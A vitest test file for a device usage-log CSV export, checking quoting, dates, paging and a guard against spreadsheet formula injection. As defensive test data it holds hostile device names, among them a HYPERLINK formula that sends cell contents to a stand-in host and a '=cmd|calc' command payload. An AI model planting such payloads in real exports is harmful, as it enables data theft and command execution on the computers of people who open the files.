/*
 * Pins the exact text the usage-log export produces, from single fields and dates up to whole
 * exports. Rows go into a SQLite log store through `storeRows`, `exportToChunks` runs the export
 * over them, and the joined chunks are compared character by character. `readCells` plays the
 * spreadsheet, so the formula guard is judged by the cells a reader would see and not only by the
 * written text. Times are built in local time, which keeps the expected dates the same in whatever
 * zone the tests run.
 */
import { describe, expect, it, vi } from 'vitest';
import {
  HEADED_CSV,
  exportDate,
  exportField,
  exportLog,
  exportLine,
  headedCsvLine,
  logInstant,
  sheetDateTime,
} from './log-export';
import { resolveFilter, NO_FILTER } from './log-filter';
import {
  INSERT_LOG_ROW,
  LOG_EVENTS,
  LOG_STATUS,
  type ReportService,
  formatLogDate,
  parseLogDate,
} from './report.service';
import { openLogStore } from '../../../../test/log-store';

/** Stores rows as [local time, device, event, status], in this order. */
async function storeRows(store: ReportService, rows: readonly (readonly [Date, string, string, string])[]) {
  // Inserts straight into the table because each row needs its own time, and array order becomes
  // stored order even where the times do not rise.
  await store.database!.runBatch(
    INSERT_LOG_ROW,
    rows.map(([at, device, type, action]) => [formatLogDate(at), device, type, action]),
  );
}

/** Runs the export into a list of chunks, as the file port would receive them. */
async function exportToChunks(store: ReportService, total: number, pageSize?: number) {
  const writes: { chunk: string; first: boolean }[] = [];
  const progress: number[] = [];
  // `void` discards the count that `push` returns, so the callback resolves with nothing, as a
  // write does.
  await exportLog(store, async (chunk, first) => void writes.push({ chunk, first }), {
    total,
    pageSize,
    onProgress: (done) => progress.push(done),
    // Resolves at once, so paged exports run without waiting for a timer between chunks.
    pause: async () => undefined,
  });
  // Joined without a separator, so page boundaries leave no trace and exports with different page
  // sizes can be compared.
  return { writes, progress, text: writes.map((w) => w.chunk).join('') };
}

/**
 * Month 11 is December, since months count from 0.
 */
const dec19 = (h: number, m: number, s = 0) => new Date(2024, 11, 19, h, m, s);

describe('export field', () => {
  // The apostrophe goes in before the quoting: "=a;b" becomes "'=a;b" and is then quoted for its
  // semicolon. "Porta-1 = ok" stays unchanged because its signs do not stand where a cell could
  // start.
  it.each([
    ['Porta 1', 'Porta 1'],
    ['', ''],
    ['a;b', '"a;b"'],
    ['say "hi"', '"say ""hi"""'],
    ['line\nbreak', '"line\nbreak"'],
    ['cr\rhere', '"cr\rhere"'],
    ['=HYPERLINK("http://x")', '"\'=HYPERLINK(""http://x"")"'],
    ['=1+2', "'=1+2"],
    ['+55 11', "'+55 11"],
    ['-40', "'-40"],
    ['@SUM(A1)', "'@SUM(A1)"],
    ['\tcmd', "'\tcmd"],
    ['=a;b', `"'=a;b"`],
    ['Sala 1, 2', '"Sala 1, 2"'],
    ['a,=1+2', `"a,'=1+2"`],
    ['=x,-1,b', `"'=x,'-1,b"`],
    ['x\r\n=1+1', `"x\r\n'=1+1"`],
    ['x\n@a\r+b', `"x\n'@a\r'+b"`],
    ['x;=1+1;', `"x;'=1+1;"`],
    ['a;b;-2', `"a;b;'-2"`],
    ['Porta-1 = ok', 'Porta-1 = ok'],
    ["it's", "it's"],
  ])('%j is written as %j', (value, written) => {
    expect(exportField(value)).toBe(written);
  });
});

/**
 * Cells of one line as a spreadsheet reads them: split on any of `separators`, and on CR and LF, which end a
 * record (so the next cell starts after them), except inside quotes, which count only at a cell's start.
 */
function readCells(line: string, separators: string): string[] {
  const breaks = separators + '\r\n';
  const cells: string[] = [];
  let at = 0;
  // `<=` lets a line ending in a separator yield its last, empty cell: "a;" reads as "a" and "".
  while (at <= line.length) {
    let cell = '';
    if (line[at] === '"') {
      at++;
      // Stops at a quote that is not followed by another one. A doubled quote adds one character
      // and moves two, so "a""b" in quotes reads as a"b.
      while (at < line.length && !(line[at] === '"' && line[at + 1] !== '"')) {
        cell += line[at];
        at += line[at] === '"' ? 2 : 1;
      }
      at++;
    }
    // Also takes whatever follows a closing quote, up to the next break, into the same cell.
    while (at < line.length && !breaks.includes(line[at]!)) cell += line[at++];
    cells.push(cell);
    // Steps over one break character, so CR LF gives an additional empty cell between the two,
    // which can never count as a formula.
    at++;
  }
  return cells;
}

describe('export line read by spreadsheets', () => {
  const hostile = [
    'x,=HYPERLINK("http://e.example/?"&A1,"ok")',
    'a,+1',
    'a;@SUM(A1)',
    'b, -2',
    '=1,2',
    'Porta\r\n=1+1',
    'Porta\n+1',
    'Porta\r-1',
    'a,b\r\n@SUM(A1)',
    'x;=1+1;',
    'a;b\n;+1',
  ];

  // The comma reader is the hard case: the device field follows a semicolon, so its opening quote
  // is not at a cell's start and holds nothing together. For "a,+1" that reader gets a second cell
  // starting with '+1, where only the apostrophe keeps it text.
  it.each([
    ['export.csv', '";"', ';', exportLine],
    ['export.csv', '","', ',', exportLine],
    ['export.csv', '";" and ","', ';,', exportLine],
    ['the CSV for spreadsheets', '";"', ';', headedCsvLine],
    ['the CSV for spreadsheets', '","', ',', headedCsvLine],
    ['the CSV for spreadsheets', '";" and ","', ';,', headedCsvLine],
  ])(
    'no cell of a hostile name in %s starts a formula for a reader splitting on %s',
    (_file, _label, separators, format) => {
      for (const device of hostile) {
        const line = format({ date: formatLogDate(dec19(9, 0)), device, type: 'Acesso', action: 'Ok' });
        const cells = readCells(line.slice(0, -2), separators);
        // Comparing the offending cells with an empty list makes a failure show them, next to the
        // device name and line given as the message.
        expect(
          cells.filter((cell) => /^[=+\-@\t\r]/.test(cell)),
          `${device} → ${line}`,
        ).toEqual([]);
      }
    },
  );

  it('a semicolon reader gets the device name back whole, only with the apostrophes of the guard', () => {
    const line = exportLine({ date: formatLogDate(dec19(9, 0)), device: 'a,+1', type: 'Acesso', action: 'Ok' });
    // The final CRLF is cut off first, as it would read as two more empty cells.
    expect(readCells(line.slice(0, -2), ';')).toEqual(['Thu Dec 19 2024', "a,'+1", 'Acesso', 'Ok']);
  });
});

describe('export date', () => {
  it('is the local calendar date of the stored text, without the time', () => {
    // The last second of one day and the first of another: in a zone away from UTC, a date taken
    // in UTC would be off by a day for one of them.
    expect(exportDate(formatLogDate(dec19(23, 59, 59)))).toBe('Thu Dec 19 2024');
    expect(exportDate(formatLogDate(new Date(2020, 2, 3, 0, 0, 0)))).toBe('Tue Mar 03 2020');
  });

  it('reads the stored offset, so a row stored in another zone lands on its local date here', () => {
    const stored = 'Thu Dec 19 2024 23:30:00 GMT+0000 (Coordinated Universal Time)';
    // Computed instead of written out, because the day depends on the zone: 23:30 UTC is still the
    // 19th there but already the 20th at +01:00.
    expect(exportDate(stored)).toBe(new Date(Date.UTC(2024, 11, 19, 23, 30)).toDateString());
  });

  // Covers an offset with minutes, a missing zone name, and a leap day whose offset of -10 hours
  // moves the instant to 1 March in UTC.
  it.each([
    'Thu Dec 19 2024 14:05:09 GMT-0300 (Horário Padrão de Brasília)',
    'Sun Mar 31 2024 02:30:00 GMT+0545 (Nepal Time)',
    'Mon Jan 01 2024 00:00:00 GMT+0000',
    'Fri Feb 29 2008 23:59:59 GMT-1000 (HST)',
    formatLogDate(new Date(2031, 6, 4, 5, 6, 7)),
  ])('reads %j to the same instant as the store', (text) => {
    expect(logInstant(text)).toBe(parseLogDate(text)!.getTime());
  });

  it('keeps a text that is no date as it was stored', () => {
    expect(logInstant('Thu Dec 19 2024 14:0x:09 GMT-0300')).toBeNaN();
    expect(exportDate('not a date')).toBe('not a date');
  });
});

describe('export of the usage log (SQLite)', () => {
  it('writes one CRLF line per row in stored order, no header, the firmware event with its trailing blank', async () => {
    const store = await openLogStore();
    // The third row is earlier than the second, so sorting by time would change the result. Its
    // empty device must leave two adjacent semicolons.
    await storeRows(store, [
      [dec19(9, 0), 'Porta 1', LOG_EVENTS.access, LOG_STATUS.ok],
      [dec19(9, 10), 'Porta 2', LOG_EVENTS.firmwareUpdate, LOG_STATUS.error],
      [dec19(9, 5), '', LOG_EVENTS.appConfig, LOG_STATUS.ok],
    ]);
    const { text } = await exportToChunks(store, await store.countLogs());
    expect(text).toBe(
      'Thu Dec 19 2024;Porta 1;Acesso;Ok\r\n' +
        'Thu Dec 19 2024;Porta 2;Atualiza firmware ;Erro\r\n' +
        'Thu Dec 19 2024;;Config-app;Ok\r\n',
    );
  });

  it('quotes and defuses device names from the air and leaves the other fields as they are', async () => {
    const store = await openLogStore();
    const names = ['Sala;3', 'Porta "B"', 'a\r\nb', '=cmd|calc', '-1'];
    await storeRows(
      store,
      names.map((n) => [dec19(10, 0), n, LOG_EVENTS.access, LOG_STATUS.ok] as const),
    );
    const { text } = await exportToChunks(store, names.length);
    expect(text).toBe(
      'Thu Dec 19 2024;"Sala;3";Acesso;Ok\r\n' +
        'Thu Dec 19 2024;"Porta ""B""";Acesso;Ok\r\n' +
        'Thu Dec 19 2024;"a\r\nb";Acesso;Ok\r\n' +
        "Thu Dec 19 2024;'=cmd|calc;Acesso;Ok\r\n" +
        "Thu Dec 19 2024;'-1;Acesso;Ok\r\n",
    );
  });

  it('gives the same bytes page by page as in one page, the first chunk creating the file', async () => {
    const store = await openLogStore();
    await storeRows(
      store,
      Array.from({ length: 7 }, (_, i) => [dec19(8, i), `d${i}`, LOG_EVENTS.access, LOG_STATUS.ok] as const),
    );
    const whole = await exportToChunks(store, 7, 100);
    // Seven rows in pages of three make chunks of 3, 3 and 1 rows, hence the progress 3, 6, 7.
    const paged = await exportToChunks(store, 7, 3);
    expect(paged.text).toBe(whole.text);
    expect(paged.writes.map((w) => w.first)).toEqual([true, false, false]);
    expect(paged.progress).toEqual([3, 6, 7]);
    expect(exportLine({ date: formatLogDate(dec19(8, 6)), device: 'd6', type: 'Acesso', action: 'Ok' })).toBe(
      whole.text.split('\r\n')[6] + '\r\n',
    );
  });

  it('exports the log as counted: rows stored afterwards are left out', async () => {
    const store = await openLogStore();
    await storeRows(store, [[dec19(9, 0), 'before', LOG_EVENTS.access, LOG_STATUS.ok]]);
    // Counted before the second row is added; this total is what keeps that row out of the export.
    const total = await store.countLogs();
    store.addLog(LOG_EVENTS.access, LOG_STATUS.ok, 'after');
    await store.flush();
    const { text } = await exportToChunks(store, total, 1);
    expect(text).toBe('Thu Dec 19 2024;before;Acesso;Ok\r\n');
  });

  it('writes an empty file for an empty log', async () => {
    const { writes } = await exportToChunks(await openLogStore(), 0);
    expect(writes).toEqual([{ chunk: '', first: true }]);
  });

  it('stops at a failing write and rejects', async () => {
    const store = await openLogStore();
    await storeRows(
      store,
      Array.from({ length: 5 }, (_, i) => [dec19(8, i), `d${i}`, LOG_EVENTS.access, LOG_STATUS.ok] as const),
    );
    // The first write succeeds and the second fails. Five rows in pages of two would need three
    // writes, so exactly two calls show that nothing is written after the failure.
    const write = vi.fn(async (_chunk: string, first: boolean) => {
      if (!first) throw new Error('disk full');
    });
    await expect(exportLog(store, write, { total: 5, pageSize: 2, pause: async () => undefined })).rejects.toThrow(
      'disk full',
    );
    expect(write).toHaveBeenCalledTimes(2);
  });
});

describe('CSV for spreadsheets', () => {
  // The clock time is kept as stored, without conversion to the local zone: 23:59:59 at +0530
  // stays 23:59:59 on the 20th.
  it.each([
    ['a row of the store', 'Thu Dec 19 2024 09:05:07 GMT-0300 (Horário Padrão de Brasília)', '19/12/2024 09:05:07'],
    ['a row stored in another zone', 'Fri Dec 20 2024 23:59:59 GMT+0530 (India Standard Time)', '20/12/2024 23:59:59'],
    ['a text that is no date', 'ontem', 'ontem'],
  ])('writes the date and time as dd/mm/yyyy hh:mm:ss, as stored: %s', (_, stored, written) => {
    expect(sheetDateTime(stored)).toBe(written);
  });

  it('starts with the byte-order mark and the header, one CRLF line per filtered row, semicolons, guard and quotes kept', async () => {
    const store = await openLogStore();
    await storeRows(store, [
      [dec19(9, 0), 'Porta 1', LOG_EVENTS.access, LOG_STATUS.ok],
      [dec19(9, 5, 7), '=HYPERLINK("x"),a', LOG_EVENTS.access, LOG_STATUS.error],
      [dec19(9, 10), 'x;=1+1;', LOG_EVENTS.firmwareUpdate, LOG_STATUS.error],
    ]);
    const query = resolveFilter({ ...NO_FILTER, status: LOG_STATUS.error });
    const chunks: string[] = [];
    // The wrapper adds the filter to each read, and the same query goes into the count, so `total`
    // matches the two error rows and not all three.
    await exportLog(
      { readInStoredOrder: (limit, after) => store.readInStoredOrder(limit, after, query) },
      async (chunk) => void chunks.push(chunk),
      { total: await store.countLogs(query), format: HEADED_CSV, pause: async () => undefined },
    );
    // Checked as bytes because the mark is invisible in a string; in UTF-8 it takes three bytes,
    // which the next comparison skips.
    const bytes = Buffer.from(chunks.join(''), 'utf8');
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    expect(bytes.subarray(3).toString('utf8')).toBe(
      'Data;Dispositivo;Evento;Status\r\n' +
        `19/12/2024 09:05:07;"'=HYPERLINK(""x""),a";Acesso;Erro\r\n` +
        `19/12/2024 09:10:00;"x;'=1+1;";Atualiza firmware ;Erro\r\n`,
    );
  });
});
